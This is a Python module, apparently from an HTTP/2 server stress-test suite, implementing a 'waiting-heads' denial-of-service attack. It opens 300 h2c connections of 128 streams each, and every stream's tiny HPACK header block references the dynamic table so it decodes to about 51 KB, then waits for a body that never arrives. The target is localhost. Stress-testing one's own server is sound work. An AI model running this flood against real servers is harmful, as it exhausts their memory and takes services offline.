"""waiting-heads: --connections (300) h2c connections each open 128 streams whose whole request
heads wait for a body that never comes: each head names one 4 KB table entry 13 times, about
51 KB decoded from 17 bytes, beside 200 KB governed calls from the start, for --seconds (10)."""
from stress.attacks.h2_unfinished import H2Unfinished
from stress.h2 import h2_frame, h2_open, hpack_int


def indexed_literal(name, value):
    """A field entered into the decoder's table, its name new, without Huffman coding."""
    name, value = name.encode(), value.encode()
    return b"\x40" + hpack_int(0, 7, len(name)) + name + hpack_int(0, 7, len(value)) + value


class WaitingHeads(H2Unfinished):
    name = "waiting-heads"
    kinds = ("200k",)
    connections, seconds, innocent_delay = 300, 10, 0.0

    def connection(self, a, port):
        """One h2c connection whose streams each send a whole request head and never a body: the
        first enters :authority, :path and a 3.9 KB field into the table (its 4,096 bytes hold
        the three), and every head names them, the last 13 times, one byte each (26 bytes a
        stream with its frame header, so that the whole connection comes in one of the server's
        reads)."""
        s = h2_open(port)
        table = (indexed_literal(":authority", "127.0.0.1") + indexed_literal(":path", "/mcp") +
                 indexed_literal("x-fill", "f" * 3900))
        # POST and http from the static table; then :authority, :path and x-fill, newest first
        # at 62.
        head = b"\x83\x86\xc0\xbf" + b"\xbe" * 13
        first = b"\x83\x86" + table + b"\xbe" * 13
        s.sendall(b"".join(h2_frame(1, 4, 1 + 2 * i, first if i == 0 else head)
                           for i in range(128)))  # END_HEADERS, no END_STREAM
        return s

    def what(self, a, flood):
        return (f"{a.connections} h2c connections x 128 whole heads of about 51 KB decoded, "
                "waiting for bodies")
